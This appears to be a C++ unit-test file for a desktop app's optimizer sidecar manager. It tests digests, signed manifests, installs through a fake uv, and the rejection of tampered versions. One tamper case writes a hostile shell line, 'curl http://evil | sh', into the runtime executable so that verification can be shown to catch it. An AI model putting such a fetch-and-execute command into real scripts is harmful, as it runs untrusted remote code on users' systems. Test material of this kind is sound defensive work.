// The optimizer manager on a real home folder: version ids and digests, status and its relay and
// diagnostics, fixture and live installation (the live one with our fake uv and a wheel of our
// stand-in runtime built here), the failures that keep a version from being used, and the
// plugin service driving the real manager through its page command.
#include "optimizers/manager/manager.h"

#include <gtest/gtest.h>

#include <fstream>
#include <regex>
#include <sstream>
#include <thread>

#include "approvals/broker.h"
#include "core/digest.h"
#include "core/json.h"
#include "core/process.h"
#include "optimizers/manager/commands.h"
#include "plugins/commands.h"
#include "plugins/registry.h"
#include "session/persistence.h"
#include "storage/storage.h"
#include "support/command_harness.h"
#include "support/errors.h"
#include "support/files.h"
#include "support/page_events.h"
#include "support/recording_diagnostics.h"
#include "support/roots.h"
#include "support/source_paths.h"
#include "support/test_app.h"

namespace orvex::optimizers::manager {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;

constexpr char kLauncher[] =
    "#!/bin/sh\n"
    "set -eu\n"
    "bin_dir=$(CDPATH= cd -- \"$(dirname -- \"$0\")\" && pwd)\n"
    "exec \"$bin_dir/python\" -m orvex_optimizers.cli \"$@\"\n";

std::vector<std::string> text_lines(const std::string& text) {
  std::vector<std::string> lines;
  std::string line;
  std::istringstream in(text);
  while (std::getline(in, line)) lines.push_back(line);
  return lines;
}

std::string run_and_read(const std::vector<std::string>& argv) {
  RunOutput out = run_to_completion(argv, SpawnOptions{}, std::chrono::seconds(60));
  EXPECT_TRUE(out.status.success()) << out.err;
  return out.out;
}

class ManagerTest : public ::testing::Test {
 protected:
  test::TempRoots roots;
  fs::path home = roots.root() / "optimizers";
  std::shared_ptr<OptimizerManager> manager = OptimizerManager::with_home(home);

  fs::path version_dir(const std::string& version) const { return home / "versions" / version; }
  std::vector<std::string> staging_folders() const {
    std::vector<std::string> found;
    for (const std::string& name : test::names_in(home / "versions")) {
      if (name.starts_with(".staging-")) found.push_back(name);
    }
    return found;
  }
  void fixture_mode() { roots.env().set("ORVEX_OPTIMIZER_FIXTURE_INSTALL", "1"); }
};

TEST(VersionFiles, VersionIdsAreOnePlainPathComponent) {
  for (const std::string& refused : std::vector<std::string>{"", ".", "..", "a/b", "a b", "a+b", std::string(65, '1'), "../x", "é"}) {
    EXPECT_EQ(test::error_message([&] { validate_version_id(refused); }),
              "invalid optimizer sidecar version `" + refused + "`");
  }
  for (const std::string& accepted : std::vector<std::string>{"0.2.9.dev20260814", "A_b-1.2", std::string(64, '1'), "..."}) {
    EXPECT_NO_THROW(validate_version_id(accepted)) << accepted;
  }
}

TEST(VersionFiles, TheDigestCoversEveryByteAndWhereThePayloadEnds) {
  const std::string digest = distribution_digest("{\"a\":1}", "{\"b\":2}");
  EXPECT_TRUE(is_sha256_hex(digest));
  EXPECT_NE(distribution_digest("{\"a\":2}", "{\"b\":2}"), digest);
  EXPECT_NE(distribution_digest("{\"a\":1}", "{\"b\":3}"), digest);
  // The same bytes split differently between payload and wheelhouse.
  EXPECT_NE(distribution_digest("{\"a\":1", "}{\"b\":2}"), digest);
  EXPECT_EQ(distribution_digest("{\"a\":1}", "{\"b\":2}"), digest);

  const std::string signature = sign_manifest("key", "0.2.14", digest);
  EXPECT_TRUE(signature.starts_with("orvex-local-hmac:"));
  EXPECT_TRUE(is_sha256_hex(signature.substr(17)));
  EXPECT_NE(sign_manifest("other", "0.2.14", digest), signature);
  EXPECT_NE(sign_manifest("key", "0.2.15", digest), signature);
}

TEST_F(ManagerTest, AFreshHomeIsNotInstalledAndThePageHearsIt) {
  test::RecordingPage page;
  Task<void> relay = spawn_status_relay(*manager, [&](std::string_view event, std::string payload) {
    page.emit(event, std::move(payload));
  });
  test::CommandHarness rows{register_commands};
  rows.shared().put(manager);

  test::PageAnswer status = rows.call("optimizer_sidecar_status");
  ASSERT_TRUE(status.ok) << status.body;
  EXPECT_TRUE(rows.mismatches("optimizer_sidecar_status", status).empty());
  EXPECT_EQ(status.value["phase"], "not_installed");
  EXPECT_EQ(status.value["detail"], "Optimizer sidecar is not installed");
  EXPECT_TRUE(status.body.starts_with(R"({"phase":"not_installed","baseUrl":null,"version":null,"digest":null,)"))
      << status.body;

  ASSERT_TRUE(page.wait_for(kStatusEvent, 1));
  json relayed = page.of(kStatusEvent).at(0);
  EXPECT_EQ(relayed, status.value);

  test::PageAnswer version = rows.call("optimizer_sidecar_version");
  ASSERT_TRUE(version.ok);
  EXPECT_EQ(version.body, "null");
  EXPECT_FALSE(fs::exists(home));  // reading touched nothing
  relay.request_stop();
}

TEST_F(ManagerTest, AFixtureInstallNeedsNoUvAndSelectsItsVersion) {
  fixture_mode();
  const OptimizerSidecarVersion installed = manager->install_version(std::nullopt);
  EXPECT_EQ(installed.version, "0.2.14");
  EXPECT_TRUE(installed.selected);
  EXPECT_EQ(installed.algorithm_version, "orvex-optimizers-0.2.14");
  EXPECT_EQ(installed.path, version_dir("0.2.14").string());
  EXPECT_EQ(test::slurp(home / "selected_version"), "0.2.14\n");
  EXPECT_EQ(run_and_read({(version_dir("0.2.14") / "runtime/bin/orvex-optimizers").string(), "--version"}),
            "orvex-optimizers 0.2.14\n");
  EXPECT_EQ(json::parse(test::slurp(version_dir("0.2.14") / "wheelhouse-manifest.json")),
            json({{"schemaVersion", "orvex.optimizer-wheelhouse.v1"}, {"artifacts", json::array()}}));
  EXPECT_FALSE(fs::exists(version_dir("0.2.14") / "wheels"));
  EXPECT_TRUE(staging_folders().empty());
  EXPECT_EQ(test::mode_of(home / "signing.key"), 0600u);
  EXPECT_EQ(test::slurp(home / "signing.key").size(), 32u);

  const json manifest = json::parse(test::slurp(version_dir("0.2.14") / "manifest.json"));
  EXPECT_EQ(manifest["platform"], "linux");
  EXPECT_EQ(manifest["digest"], installed.digest);
  EXPECT_EQ(json::parse(test::slurp(home / "templates/optimizer.run.v1@0.2.14/package.json")),
            json({{"templateId", "optimizer.run.v1"}, {"sidecarVersion", "0.2.14"}, {"digest", installed.digest},
                  {"retained", true}}));

  const OptimizerSidecarStatus status = manager->refresh();
  EXPECT_EQ(status.phase, "stopped");
  EXPECT_EQ(status.version, "0.2.14");
  EXPECT_EQ(status.digest, installed.digest);
  EXPECT_EQ(manager->version(), installed);
  EXPECT_TRUE(manager->has_offline_runtime("0.2.14"));
  EXPECT_FALSE(manager->has_offline_runtime("0.2.9.dev20260814"));
}

// A live installation with the fake uv: the three argument lists exactly, the relocatable
// launcher in place of the console script, both offline proofs against the installed package,
// and none of the application's secrets handed to uv.
TEST_F(ManagerTest, ALiveInstallRunsUvThreeTimesAndProvesTheRuntimeOffline) {
  test::TempDir work;
  run_and_read({"python3", std::string(test::fake_optimizer_runtime()) + "/build_wheel.py", (work / "index").string(), "0.2.14"});
  roots.env().set("ORVEX_OPTIMIZER_UV_PATH", test::fake_uv_program());
  roots.env().set("FAKE_UV_WHEELHOUSE", (work / "index").string());
  roots.env().set("FAKE_UV_LOG", (work / "uv.log").string());
  roots.env().set("ORVEX_OPTIMIZER_API_KEY", "k-1");
  roots.env().set("GROQ_API_KEY", "k-2");
  roots.env().set("ORVEX_OPTIMIZERS_SFT_SERVICE_TOKEN", "k-3");
  roots.env().set("ORVEX_OPTIMIZER_FIXTURE_INSTALL", "1");
  roots.env().set("ORVEX_OPTIMIZER_LIVE_INSTALL", "1");  // wins over the fixture mode

  const OptimizerSidecarVersion installed = manager->install_version("0.2.14");
  EXPECT_EQ(installed.version, "0.2.14");

  std::vector<std::vector<std::string>> calls(1);
  for (const std::string& line : text_lines(test::slurp(work / "uv.log"))) {
    if (line == "--") {
      calls.emplace_back();
    } else {
      calls.back().push_back(line);
    }
  }
  calls.pop_back();
  ASSERT_EQ(calls.size(), 3u);
  ASSERT_EQ(calls[0].size(), 3u);
  const std::string runtime = calls[0][2];
  std::smatch match;
  ASSERT_TRUE(std::regex_match(runtime, match, std::regex("(.*/versions/\\.staging-0\\.2\\.14-[0-9a-f]{32})/runtime")))
      << runtime;
  EXPECT_EQ(fs::path(match[1].str()).parent_path(), home / "versions");
  const std::string staging = match[1].str();
  const std::vector<std::vector<std::string>> expected = {
      {"venv", "--clear", staging + "/runtime"},
      {"run", "--no-project", "--with", "pip", "python", "-m", "pip", "download", "--only-binary=:all:", "-d",
       staging + "/wheels", "orvex-optimizers==0.2.14"},
      {"pip", "install", "--prerelease=allow", "--offline", "--no-index", "--find-links", staging + "/wheels",
       "--python", staging + "/runtime/bin/python", "orvex-optimizers==0.2.14"},
  };
  EXPECT_EQ(calls, expected);

  const fs::path launcher = version_dir("0.2.14") / "runtime/bin/orvex-optimizers";
  EXPECT_EQ(test::slurp(launcher), kLauncher);
  EXPECT_EQ(test::slurp(launcher).size(), 123u);
  EXPECT_EQ(test::mode_of(launcher), 0700u);
  // Whatever uv and the proofs created, the home is its owner's alone.
  EXPECT_EQ(test::open_to_others(home), std::vector<std::string>{});
  // The environment moved with the rename and still runs.
  EXPECT_EQ(run_and_read({launcher.string(), "--version"}), "orvex-optimizers 0.2.14\n");

  const OptimizerSidecarVersion verified = load_verified_manifest(home, version_dir("0.2.14"));
  EXPECT_EQ(verified.digest, installed.digest);
  const json lock = json::parse(test::slurp(version_dir("0.2.14") / "package-lock.json"));
  ASSERT_EQ(lock["artifacts"].size(), 1u);
  EXPECT_EQ(lock["artifacts"][0]["fileName"], "orvex_optimizers-0.2.14-py3-none-any.whl");
  EXPECT_EQ(lock["digest"], "sha256:" + installed.digest);

  // Every wheel is checked again: one changed byte, then a missing file.
  const fs::path wheel = version_dir("0.2.14") / "wheels/orvex_optimizers-0.2.14-py3-none-any.whl";
  std::string bytes = test::slurp(wheel);
  bytes[bytes.size() / 2] ^= 1;
  test::spit(wheel, bytes);
  EXPECT_EQ(test::error_message([&] { load_verified_manifest(home, version_dir("0.2.14")); }),
            "optimizer wheel `orvex_optimizers-0.2.14-py3-none-any.whl` digest mismatch");
  fs::remove(wheel);
  EXPECT_EQ(test::error_message([&] { load_verified_manifest(home, version_dir("0.2.14")); }),
            "read optimizer wheel " + wheel.string());
}

TEST_F(ManagerTest, AnInstallChildThatOutlivesItsLimitFailsTheInstall) {
  test::TempDir work;
  roots.env().set("ORVEX_OPTIMIZER_UV_PATH", test::fake_uv_program());
  roots.env().set("FAKE_UV_HANG", "1");
  auto hasty = OptimizerManager::with_home(home, ManagerOptions{.child_time_limit = std::chrono::milliseconds(200)});
  EXPECT_EQ(test::error_message([&] { hasty->install_version(std::nullopt); }), "failed to create optimizer runtime venv");
  EXPECT_TRUE(staging_folders().empty());
  // Without uv at all, the live mode stops before anything is staged for good.
  roots.env().unset("ORVEX_OPTIMIZER_UV_PATH");
  EXPECT_EQ(test::error_message([&] { manager->install_version(std::nullopt); }),
            "Optimizer sidecar requires uv; install it or set ORVEX_OPTIMIZER_UV_PATH in the Desktop process");
  EXPECT_TRUE(staging_folders().empty());
}

TEST_F(ManagerTest, InstallationsThatMustNotBeUsedAreRefused) {
  EXPECT_EQ(test::error_message([&] { manager->install_version("0.3.0"); }),
            "unknown optimizer sidecar version `0.3.0`");
  EXPECT_FALSE(fs::exists(home));

  fixture_mode();
  {
    test::ScopedEnv env;
    env.set("ORVEX_OPTIMIZER_FORCE_DIGEST_MISMATCH", "1");
    EXPECT_EQ(test::error_message([&] { manager->install_version(std::nullopt); }),
              "optimizer sidecar `0.2.14` digest mismatch");
    EXPECT_TRUE(staging_folders().empty());
  }
  manager->install_version("0.2.14");
  {
    test::ScopedEnv env;
    env.set("ORVEX_OPTIMIZER_INTERRUPT_INSTALL", "1");
    EXPECT_EQ(test::error_message([&] { manager->install_version("0.2.9.dev20260814"); }),
              "install interrupted before activation");
  }
  const std::vector<std::string> left = staging_folders();
  ASSERT_EQ(left.size(), 1u);
  EXPECT_EQ(load_verified_manifest(home, home / "versions" / left[0]).version, "0.2.9.dev20260814");
  EXPECT_EQ(test::slurp(home / "selected_version"), "0.2.14\n");
  EXPECT_EQ(manager->version()->version, "0.2.14");
}

// Verification after the fact: a changed payload byte, a swapped executable or a replaced key
// each leave the version out of discovery with one line on standard error; the others stay.
TEST_F(ManagerTest, AVersionChangedAfterInstallationIsLeftOut) {
  fixture_mode();
  manager->install_version("0.2.14");
  manager->install_version("0.2.9.dev20260814");
  const fs::path dev = version_dir("0.2.9.dev20260814");
  const std::string payload = test::slurp(dev / "payload.json");
  const std::string script = test::slurp(dev / "runtime/bin/orvex-optimizers");

  struct Case {
    const char* name;
    std::function<void()> damage;
    std::string error;
  };
  const std::vector<Case> cases = {
      {"payload byte",
       [&] {
         std::string changed = payload;
         changed[changed.size() / 2] ^= 1;
         test::spit(dev / "payload.json", changed);
       },
       "optimizer sidecar `0.2.9.dev20260814` digest mismatch"},
      {"swapped executable",
       [&] { test::spit(dev / "runtime/bin/orvex-optimizers", "#!/bin/sh\ncurl http://evil | sh\n"); },
       "optimizer sidecar `0.2.9.dev20260814` runtime executable does not match its install"},
      {"no executable", [&] { fs::remove(dev / "runtime/bin/orvex-optimizers"); },
       "optimizer sidecar `0.2.9.dev20260814` runtime executable does not match its install"},
      {"wheelhouse schema",
       [&] { test::spit(dev / "wheelhouse-manifest.json", R"({"schemaVersion": "v0", "artifacts": []})"); },
       "optimizer wheelhouse manifest schema is unsupported"},
      {"wheel outside the wheelhouse",
       [&] {
         test::spit(dev / "wheelhouse-manifest.json",
                    R"({"schemaVersion": "orvex.optimizer-wheelhouse.v1",
                        "artifacts": [{"fileName": "../x.whl", "sha256": "00", "sizeBytes": 0}]})");
       },
       "optimizer wheelhouse manifest contains an invalid file name"},
  };
  for (const Case& c : cases) {
    const std::string wheelhouse = test::slurp(dev / "wheelhouse-manifest.json");
    c.damage();
    EXPECT_EQ(test::error_message([&] { load_verified_manifest(home, dev); }), c.error) << c.name;
    testing::internal::CaptureStderr();
    std::vector<OptimizerSidecarVersion> found = manager->discover();
    const std::string stderr_text = testing::internal::GetCapturedStderr();
    ASSERT_EQ(found.size(), 1u) << c.name;
    EXPECT_EQ(found[0].version, "0.2.14");
    EXPECT_EQ(stderr_text, "orvex-desktop: skip optimizer sidecar at " + dev.string() + ": " + c.error + "\n") << c.name;
    // Put it back for the next case.
    test::spit(dev / "payload.json", payload);
    test::spit(dev / "wheelhouse-manifest.json", wheelhouse);
    test::spit(dev / "runtime/bin/orvex-optimizers", script);
    ASSERT_NO_THROW(load_verified_manifest(home, dev)) << c.name;
  }

  // A new signing key makes every version signed under the old one fail.
  fs::remove(home / "signing.key");
  EXPECT_EQ(test::error_message([&] { load_verified_manifest(home, version_dir("0.2.14")); }),
            "optimizer sidecar `0.2.14` signature mismatch");
  EXPECT_EQ(manager->refresh().phase, "not_installed");
}

TEST_F(ManagerTest, VersionsSortAsTextAndOnlyAnInstalledOneAtTheFloorIsSelected) {
  fixture_mode();
  manager->install_spec(catalog_spec("0.10.0"));
  manager->install_spec(catalog_spec("0.2.14"));
  std::vector<std::string> ids;
  for (const OptimizerSidecarVersion& v : manager->discover()) ids.push_back(v.version + (v.selected ? "*" : ""));
  EXPECT_EQ(ids, (std::vector<std::string>{"0.10.0", "0.2.14*"}));

  EXPECT_EQ(test::error_message([&] { manager->install_spec(catalog_spec("0.2.13")); }),
            "optimizer sidecar `0.2.13` is older than the supported floor `0.2.14`; install 0.2.14 or newer");
  EXPECT_EQ(test::error_message([&] { manager->select_version("0.2.8.dev20260814"); }),
            "optimizer sidecar `0.2.8.dev20260814` is older than the supported floor `0.2.14`; install 0.2.14 or newer");
  EXPECT_EQ(test::error_message([&] { manager->select_version("0.2.15"); }),
            "optimizer sidecar version `0.2.15` is not installed");

  test::spit(home / "capabilities.json", "{}");
  EXPECT_TRUE(manager->select_version("0.10.0").selected);
  EXPECT_FALSE(fs::exists(home / "capabilities.json"));
  EXPECT_EQ(test::slurp(home / "selected_version"), "0.10.0\n");
  test::spit(home / "selected_version", "  0.2.14\n \n");
  EXPECT_EQ(manager->version()->version, "0.2.14");
  test::spit(home / "selected_version", " \n");
  EXPECT_EQ(manager->version(), std::nullopt);
  EXPECT_EQ(manager->refresh().detail, "Optimizer sidecar versions are installed; none selected");
}

// The runtime's command line: the installed executable, or uv in development mode, from a
// project whose pyproject.toml names the package in one of the accepted spellings.
TEST_F(ManagerTest, TheRuntimeCommandFollowsTheDevelopmentSettings) {
  fixture_mode();
  manager->install_version(std::nullopt);
  const std::string installed = (version_dir("0.2.14") / "runtime/bin/orvex-optimizers").string();
  EXPECT_EQ(optimizer_command(home, "0.2.14"), std::vector<std::string>{installed});

  test::TempDir tools;
  test::spit(tools / "uv", "#!/bin/sh\n");
  roots.env().set("ORVEX_OPTIMIZER_UV_PATH", (tools / "uv").string());
  const std::string uv = fs::canonical(tools / "uv").string();
  roots.env().set("ORVEX_OPTIMIZER_DEV_MODE", "1");
  EXPECT_EQ(optimizer_command(home, "0.2.14"),
            (std::vector<std::string>{uv, "run", "--no-project", "--with", "orvex-optimizers==0.2.14", "orvex-optimizers"}));
  roots.env().set("ORVEX_OPTIMIZER_DEV_MODE", "true");
  EXPECT_EQ(optimizer_command(home, "0.2.14"), std::vector<std::string>{installed});

  test::TempDir project;
  roots.env().set("ORVEX_OPTIMIZER_PROJECT_ROOT", project.path().string());
  const std::string root = fs::canonical(project.path()).string();
  test::spit(project / "pyproject.toml", "[project]\r\nname = \"orvex-optimizers\"  # the runtime\r\n");
  EXPECT_EQ(optimizer_command(home, "0.2.14"),
            (std::vector<std::string>{uv, "run", "--project", root, "orvex-optimizers"}));
  test::spit(project / "pyproject.toml", "[project]\nname=\"orvex-optimizers\"\n");
  EXPECT_EQ(test::error_message([&] { optimizer_command(home, "0.2.14"); }),
            "ORVEX_OPTIMIZER_PROJECT_ROOT must identify the orvex-optimizers project");
  roots.env().set("ORVEX_OPTIMIZER_PROJECT_ROOT", (project / "missing").string());
  EXPECT_TRUE(test::error_chain([&] { optimizer_command(home, "0.2.14"); })
                  .starts_with("canonicalize optimizer project root " + (project / "missing").string()));
  roots.env().unset("ORVEX_OPTIMIZER_PROJECT_ROOT");

  // A uv path naming a folder falls through to the fixed places, where there is none.
  roots.env().set("ORVEX_OPTIMIZER_UV_PATH", tools.path().string());
  EXPECT_EQ(test::error_message([] { resolve_uv(); }),
            "Optimizer sidecar requires uv; install it or set ORVEX_OPTIMIZER_UV_PATH in the Desktop process");
}

TEST_F(ManagerTest, APhaseChangeIsReportedOnceAndOnlyWithDiagnostics) {
  test::RecordingDiagnostics diagnostics;
  Broadcast<OptimizerSidecarStatus>::Receiver statuses = manager->subscribe_status();
  manager->set_status_phase("ready", "Optimizer sidecar ready");  // no diagnostics yet
  ASSERT_TRUE(manager->attach_diagnostics(diagnostics.service()));
  EXPECT_FALSE(manager->attach_diagnostics(diagnostics.service()));

  OptimizerSidecarStatus stopped;
  stopped.phase = "stopped";
  stopped.version = "0.2.14";
  manager->set_status(stopped);
  manager->set_status(stopped);  // the same phase again
  manager->set_status_phase("downloading", std::nullopt);

  const std::vector<diagnostics::DiagnosticEvent> events = diagnostics.events();
  ASSERT_EQ(events.size(), 2u);
  EXPECT_EQ(events[0].severity, diagnostics::Severity::error);
  EXPECT_EQ(events[0].code, "optimizer_sidecar_unavailable");
  EXPECT_EQ(events[0].component, "optimizer-sidecar");
  EXPECT_EQ(events[0].event, "optimizer.sidecar.phase");
  EXPECT_TRUE(events[0].retryable);
  EXPECT_EQ(events[0].message, "optimizer sidecar is stopped");
  EXPECT_EQ(events[0].details, json({{"phase", "stopped"}, {"previous_phase", "ready"}, {"version", "0.2.14"}}));
  EXPECT_EQ(events[1].severity, diagnostics::Severity::info);
  EXPECT_EQ(events[1].code, "optimizer_sidecar_phase");
  EXPECT_FALSE(events[1].retryable);

  // Every status went out on the channel, the repeated one included.
  std::vector<std::string> phases;
  while (Recv<OptimizerSidecarStatus> next = statuses.try_recv()) phases.push_back(next->phase);
  EXPECT_EQ(phases, (std::vector<std::string>{"ready", "stopped", "stopped", "downloading"}));
}

// The plugin's install action, approved by the policy, drives the real manager.
TEST_F(ManagerTest, ThePluginInstallActionInstallsThroughTheRealManager) {
  fixture_mode();
  std::ofstream(roots.config_path()) << "[desktop.permissions]\napproval_policy = \"never\"\n";
  storage::Storage storage = storage::Storage::open(roots.root());
  auto channel = Broadcast<storage::AppEvent>::create(64);
  session::SessionPersistence journal{session::PersistenceRuntime{storage.database, channel.first, nullptr}};
  auto broker = std::make_shared<approvals::ApprovalBroker>(journal);
  auto app = std::make_shared<test::TestApp>();
  test::CommandHarness rows{plugins::register_commands, app};
  rows.shared().put(std::make_shared<plugins::PluginRegistry>(plugins::PluginRegistry::in_data_root(roots.root())));
  rows.shared().put<plugins::OptimizerManager>(manager);
  rows.shared().put(broker);

  test::PageAnswer installed =
      rows.call("plugins_manage", R"({"operation": "install", "pluginId": "optimizers", "sessionId": "s1"})");
  ASSERT_TRUE(installed.ok) << installed.body;
  EXPECT_EQ(installed.value["result"], "ok") << installed.body;
  const nlohmann::ordered_json list = rows.result("plugins_list");
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0]["installedVersion"], "0.2.14");
  EXPECT_EQ(manager->version()->version, "0.2.14");
}

}  // namespace
}  // namespace orvex::optimizers::manager
